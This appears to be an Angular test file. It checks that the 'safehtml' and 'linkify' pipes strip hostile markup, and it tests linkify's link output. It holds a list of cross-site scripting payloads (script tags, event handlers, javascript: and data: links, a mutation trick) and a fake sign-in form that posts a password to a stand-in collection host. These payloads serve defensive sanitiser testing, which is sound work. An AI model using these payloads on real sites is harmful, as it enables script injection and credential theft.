import { Component, Input, NgModule } from '@angular/core';
import { TestBed } from '@angular/core/testing';

import { PipesModule } from './pipes.module';
import { linkify } from './linkify.pipe';

declare global {
  interface Window {
    /**
     * The payloads call this by name, so it has to sit on window; it is optional because afterEach
     * deletes it.
     */
    __xss?: () => void;
  }
}

/**
 * Puts the same text through both pipes side by side; render finds the results by the two class
 * names.
 */
@Component({
  selector: 'app-html-host',
  template: `<div class="safe" [innerHTML]="html | safehtml"></div>
    <div class="linked" [innerHTML]="html | linkify"></div>`,
  standalone: false,
})
class HtmlHostComponent {
  @Input() html = '';
}

@NgModule({ imports: [PipesModule], declarations: [HtmlHostComponent] })
class HostModule {}

const XSS: [string, string][] = [
  ['a script tag', '<script>window.__xss()</script>'],
  ['an image error handler', '<img src="nowhere.png" onerror="window.__xss()">'],
  ['an svg load handler', '<svg onload="window.__xss()"><circle r="4"></circle></svg>'],
  ['a script inside svg', '<svg><script>window.__xss()</script></svg>'],
  [
    'an svg javascript link',
    '<svg><a xlink:href="javascript:window.__xss()"><text>x</text></a></svg>',
  ],
  ['a javascript link', '<a href="javascript:window.__xss()">tap</a>'],
  ['a disguised javascript link', '<a href="  JaVa&#x09;ScRiPt:window.__xss()">tap</a>'],
  [
    'a data link',
    '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3MoKTwvc2NyaXB0Pg==">x</a>',
  ],
  ['a data picture', '<img src="data:image/svg+xml,%3Csvg onload=%22parent.__xss()%22/%3E">'],
  ['a frame', '<iframe srcdoc="<script>parent.__xss()</script>"></iframe>'],
  ['a toggle handler', '<details open ontoggle="window.__xss()"><summary>s</summary></details>'],
  ['a focus handler', '<input autofocus onfocus="window.__xss()">'],
  ['a form action', '<form action="javascript:window.__xss()"><button>go</button></form>'],
  ['a mutation trick', '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss()>'],
  ['an object', '<object data="javascript:window.__xss()"></object><embed src="javascript:x">'],
  // Redress: markup that restyles the app or collects what is typed.
  ['a style block', '<style>ion-app { display: none }</style>'],
  ['a style attribute', '<p style="position: fixed; inset: 0; z-index: 99999">Sign in again</p>'],
  [
    'a form posting elsewhere',
    '<form action="https://collect.example.net/"><input name="pw" type="password">' +
      '<textarea name="t"></textarea><select name="s"></select><button>Sign in</button></form>',
  ],
  // Schemes other than web, mail and phone.
  ['a vbscript link', '<a href="vbscript:msgbox(1)">tap</a>'],
  ['a file link', '<a href="file:///etc/passwd">tap</a>'],
  ['an intent link', '<a href="intent://scan/#Intent;scheme=zxing;package=x.y;end">tap</a>'],
  ['a data picture as a link', '<a href="data:image/png;base64,iVBORw0KGgo=">tap</a>'],
];

/**
 * Accepts web, mail and phone addresses, values without letters and values without a colon. A
 * relative nowhere.png passes by the last alternative; javascript:x has letters and a colon and
 * matches none.
 */
const ALLOWED_ADDRESS = /^(?:https?:|mailto:|tel:|[^a-z]*$|[^:]*$)/i;

function dangers(root: Element): string[] {
  const found: string[] = [];
  root
    .querySelectorAll('script, iframe, object, embed, style, form, input, textarea, select, button')
    .forEach((el) => found.push(el.tagName));
  root.querySelectorAll('*').forEach((el) => {
    for (const attr of Array.from(el.attributes)) {
      if (/^on/i.test(attr.name)) found.push(`${el.tagName} ${attr.name}`);
      if (attr.name === 'style') found.push(`${el.tagName} style`);
      if (/(^|:)(href|src|action|formaction|data)$/i.test(attr.name)) {
        if (!ALLOWED_ADDRESS.test(attr.value.trim())) found.push(`${attr.name}=${attr.value}`);
      }
    }
  });
  return found;
}

describe('safehtml and linkify', () => {
  let xss: ReturnType<typeof vi.fn<() => void>>;

  beforeEach(() => {
    xss = vi.fn<() => void>();
    window.__xss = xss;
    TestBed.configureTestingModule({ imports: [HostModule] });
  });

  afterEach(() => delete window.__xss);

  async function render(html: string) {
    const fixture = TestBed.createComponent(HtmlHostComponent);
    fixture.componentRef.setInput('html', html);
    fixture.detectChanges();
    // Being in the document matters: a frame loads only there, and an element can take focus only
    // there.
    document.body.append(fixture.nativeElement);
    // Load and error events arrive asynchronously, so the spy is read only after 50 ms.
    await new Promise((resolve) => setTimeout(resolve, 50));
    const el = fixture.nativeElement as HTMLElement;
    return {
      safe: el.querySelector('.safe') as HTMLElement,
      linked: el.querySelector('.linked') as HTMLElement,
    };
  }

  it.each(XSS)('nothing runs from %s', async (_, payload) => {
    const { safe, linked } = await render(`<p>before</p>${payload}<p>after</p>`);
    expect(xss).not.toHaveBeenCalled();
    expect(dangers(safe)).toEqual([]);
    expect(dangers(linked)).toEqual([]);
    // The text in front of the payload must survive, so a pipe that returned nothing could not
    // pass.
    expect(safe.textContent).toContain('before');
    expect(linked.textContent).toContain('before');
  });

  it('safehtml keeps plain markup and web, mail and phone links as they are', async () => {
    const markup =
      '<h3>About</h3><p>Go <b>Ravens</b>, <i>go</i>!<br>' +
      '<a href="https://torvik-ravens.org/tickets">Tickets</a> ' +
      '<a href="mailto:office@torvik-ravens.org">Mail</a> <a href="tel:+15551234">Call</a></p>' +
      '<ul><li>one</li></ul><img src="https://cdn.torvik-ravens.org/crest.png" alt="crest">';
    const { safe } = await render(markup);
    // Compared as an exact string, so attribute order and spacing count too.
    expect(safe.innerHTML).toBe(markup);
  });

  it('safehtml gives an empty view for a missing or non-text value', async () => {
    for (const value of [null, undefined, 42, { html: '<b>x</b>' }]) {
      // The cast only gets the value past the compiler; at run time the pipe receives the null,
      // number or object itself and puts an empty text in its place.
      const { safe } = await render(value as unknown as string);
      expect(safe.innerHTML).toBe('');
    }
  });
});

describe('linkify', () => {
  function links(html: string): HTMLAnchorElement[] {
    const holder = document.createElement('div');
    holder.innerHTML = html;
    return Array.from(holder.querySelectorAll('a'));
  }

  it('links a bare web address with the link class, target and rel', () => {
    const [link, ...rest] = links(linkify('Tickets at torvik-ravens.org/tickets today'));
    expect(rest).toEqual([]);
    // The address was written without a scheme, so the default protocol goes into the href while
    // the visible text stays as typed.
    expect(link.getAttribute('href')).toBe('http://torvik-ravens.org/tickets');
    expect(link.textContent).toBe('torvik-ravens.org/tickets');
    // The blank at the end is what the class template leaves when no extra class is given.
    expect(link.getAttribute('class')).toBe('linkified ext-link ');
    expect(link.target).toBe('_system');
    expect(link.rel).toBe('noopener noreferrer');
  });

  it('links secure addresses and e-mail addresses, and appends an extra class', () => {
    const found = links(
      linkify('https://torvik-ravens.org/a or coach@torvik-ravens.org', 'white-link'),
    );
    expect(found.map((a) => a.getAttribute('href'))).toEqual([
      'https://torvik-ravens.org/a',
      'mailto:coach@torvik-ravens.org',
    ]);
    expect(found.map((a) => a.getAttribute('class'))).toEqual([
      'linkified ext-link white-link',
      'linkified ext-link white-link',
    ]);
  });

  it.each([
    ['a text without addresses', 'Kick-off moved to the north field.'],
    ['a text with markup characters', '3 < 5 & 7 > 6'],
  ])('leaves %s without links', (_, text) => {
    const html = linkify(text);
    expect(links(html)).toEqual([]);
    // The result is HTML, in which < and & come back escaped; parsing it once more has to give the
    // original text.
    const holder = document.createElement('div');
    holder.innerHTML = html;
    expect(holder.textContent).toBe(text);
  });

  it.each([[''], [null], [undefined]])('returns %j unchanged', (text) => {
    // Identity is checked, so null must stay null and not become the text "null".
    expect(linkify(text)).toBe(text);
  });

  it('keeps existing markup and does not link an address twice', () => {
    const html = linkify(
      '<b>Live</b>: <a href="https://torvik-ravens.org/live">https://torvik-ravens.org/live</a>',
    );
    expect(html).toContain('<b>Live</b>');
    // Text inside an existing link is passed over by the node walk; a nested second link would
    // make this list longer.
    expect(links(html).map((a) => a.getAttribute('href'))).toEqual([
      'https://torvik-ravens.org/live',
    ]);
  });

  it('does not link addresses of other schemes', () => {
    // linkify keeps only http, https and mailto matches, so an ftp address stays plain text.
    expect(links(linkify('run javascript:alert(1) or ftp://files.torvik-ravens.org/x'))).toEqual(
      [],
    );
  });
});
